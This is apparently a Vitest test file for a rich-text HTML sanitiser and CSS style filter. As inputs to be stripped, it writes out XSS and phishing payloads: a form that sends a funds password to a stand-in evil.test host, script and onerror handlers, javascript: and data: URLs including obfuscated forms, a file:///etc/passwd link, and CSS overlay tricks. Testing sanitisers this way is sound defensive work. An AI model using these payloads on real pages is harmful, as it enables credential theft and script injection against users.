// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { formattingStyle, sanitizeRichText } from './richText'

/** The sanitised markup parsed again, as `v-html` would put it on the page. */
function rendered(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeRichText(html)
  return box
}

describe('sanitizeRichText: what cannot act on the app is removed', () => {
  it.each([
    [
      'a form asking for the funds password',
      '<form action="https://evil.test/steal" method="post">Funds password <input type="password" name="pwd"><button type="submit">Confirm</button></form>',
      'form, input, button, [action]',
      'Funds password ',
    ],
    ['a lone field and a submit button', '<input name="x" value="1"><button formaction="https://evil.test">Go</button>text', 'input, button, [formaction]', 'text'],
    ['a select with its options', '<select name="s"><option>one</option><option>two</option></select>after', 'select, option', 'after'],
    ['a text area', '<textarea name="t">typed</textarea>after', 'textarea', 'after'],
    ['a field set with its label', '<fieldset><legend>Login</legend><label>Name <output>o</output></label></fieldset>', 'fieldset, legend, label, output', 'LoginName '],
    ['a style element after the text', '<p>text</p><style>body { background: red !important }</style>', 'style', 'text'],
    ['a style sheet link, a meta refresh, a base', '<link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/">text', 'link, meta, base', 'text'],
    ['frames, objects and embeds', '<iframe src="https://evil.test"></iframe><object data="https://evil.test/x">fb</object><embed src="https://evil.test/y">text', 'iframe, object, embed', 'text'],
    ['scripts and handlers', '<img src="x" onerror="window.__pwned=1"><script>window.__pwned=1</script><p onclick="x()">text</p>', 'script, [onerror], [onclick]', 'text'],
    ['inline svg with its own style', '<svg><style>*{display:none}</style><a href="https://evil.test"><text>t</text></a></svg>text', 'svg, style, a', 'text'],
    ['the app\'s own classes and ids', '<div class="van-overlay u-modal" id="app">text</div>', '[class], [id]', 'text'],
    ['a popover', '<div popover="manual" data-x="1">text</div>', '[popover], [data-x]', 'text'],
  ])('%s', (_, html, gone, text) => {
    const box = rendered(html)
    expect(box.querySelectorAll(gone)).toHaveLength(0)
    expect(box.textContent).toBe(text)
  })

  it('returns nothing for a missing body', () => {
    expect(sanitizeRichText(undefined)).toBe('')
    expect(sanitizeRichText(null)).toBe('')
    expect(sanitizeRichText('')).toBe('')
  })
})

describe('sanitizeRichText: formatting is kept', () => {
  it('keeps weight, colours, lists, pictures and tables as written', () => {
    const html =
      '<p><b>Bold</b> <strong>strong</strong> <i>it</i> <u>u</u> <font color="#e9b200" size="4">font</font><br>' +
      '<span style="color: #ff0000; font-weight: 700; background-color: rgb(1, 2, 3)">red</span></p>' +
      '<h3>Head</h3><ul><li>one</li></ul><ol start="2"><li>two</li></ol>' +
      '<img src="https://cdn.test/a.png" alt="pic" width="800" style="width: 100%; height: auto">' +
      '<table border="1"><thead><tr><th colspan="2">T</th></tr></thead><tbody><tr><td style="text-align: center; padding: 4px">a</td><td>b</td></tr></tbody></table>'
    expect(sanitizeRichText(html)).toBe(html)
  })
})

describe('formattingStyle: inline styles keep formatting, never position', () => {
  it.each([
    ['position: fixed; inset: 0; z-index: 99999; background: #000', 'background: #000'],
    ['position:absolute;top:0;left:0;right:0;bottom:0;color:red', 'color: red'],
    ['transform: translateY(-100px); translate: 0 -100px; rotate: 10deg; scale: 2; font-size: 16px', 'font-size: 16px'],
    ['inset-block-start: 0; inset-inline: 0; offset-path: path("M0 0"); anchor-name: --a; position-anchor: --a', ''],
    ['POSITION: FIXED; Z-INDEX: 9; Font-Weight: bold', 'font-weight: bold'],
    // the box caps widths; a minimum or a lifted cap would push past it
    ['min-width: 1200px; max-width: none; width: 50%', 'width: 50%'],
    ['margin: 0 auto; padding: 4px 8px; border: 1px solid #333; text-decoration: underline', 'margin: 0 auto; padding: 4px 8px; border: 1px solid #333; text-decoration: underline'],
    ['font-family: "Noto Sans", serif; color: rgb(255, 0, 0) !important', 'font-family: "Noto Sans", serif; color: rgb(255, 0, 0) !important'],
    ['font-family: "A;B"; color: red', 'color: red'],
    // pictures and other elements' images come in as <img> only
    ['background: url(https://evil.test/a.png) fixed; color: red', 'color: red'],
    ['background-image: image-set("a.png" 1x); width: -moz-element(#app)', ''],
    // escapes and comments could spell "position" in a way the list would not see
    ['posi\\74ion: fixed; color: red', ''],
    ['position/**/: fixed; color: red', ''],
    ['color: red; } body { background: red', 'color: red'],
    ['color red; ; font-weight', ''],
  ])('%s -> %s', (css, kept) => {
    expect(formattingStyle(css)).toBe(kept)
  })

  it('applies to every element of the markup', () => {
    const box = rendered('<div style="position: fixed; inset: 0; z-index: 2147483647; background: rgb(255, 0, 0)">cover</div><p style="z-index: 9">p</p>')
    expect(box.querySelector('div')!.getAttribute('style')).toBe('background: rgb(255, 0, 0)')
    expect(box.querySelector('p')!.hasAttribute('style')).toBe(false)
  })
})

describe('sanitizeRichText: links', () => {
  it.each([
    ['https://quilva.test/news?a=1&b=2'],
    ['http://quilva.test/'],
    ['mailto:help@quilva.test'],
    ['tel:+4912345'],
    ['  HTTPS://quilva.test/x  '],
  ])('%s stays a link that opens on its own, without this window', (href) => {
    const a = rendered(`<a href="${href}" target="_self" rel="opener">go</a>`).querySelector('a')!
    expect(a.getAttribute('href')!.trim()).toBe(href.trim())
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it.each([
    ['javascript:window.__pwned=1'],
    [' JaVaScRiPt:alert(1)'],
    ['java&#x09;script:alert(1)'],
    ['vbscript:msgbox(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['file:///etc/passwd'],
    ['#/pages/my/my'],
    ['/pages/home/home'],
    ['//evil.test/x'],
    [''],
  ])('%s is no link, its text stays', (href) => {
    const box = rendered(`<p>see <a href="${href}" target="_self"><b>details</b></a>.</p>`)
    expect(box.querySelector('a')).toBeNull()
    expect(box.querySelector('p')!.innerHTML).toBe('see <b>details</b>.')
  })

  it('an anchor without href is no link either', () => {
    expect(sanitizeRichText('<a name="x">text</a>')).toBe('text')
  })
})
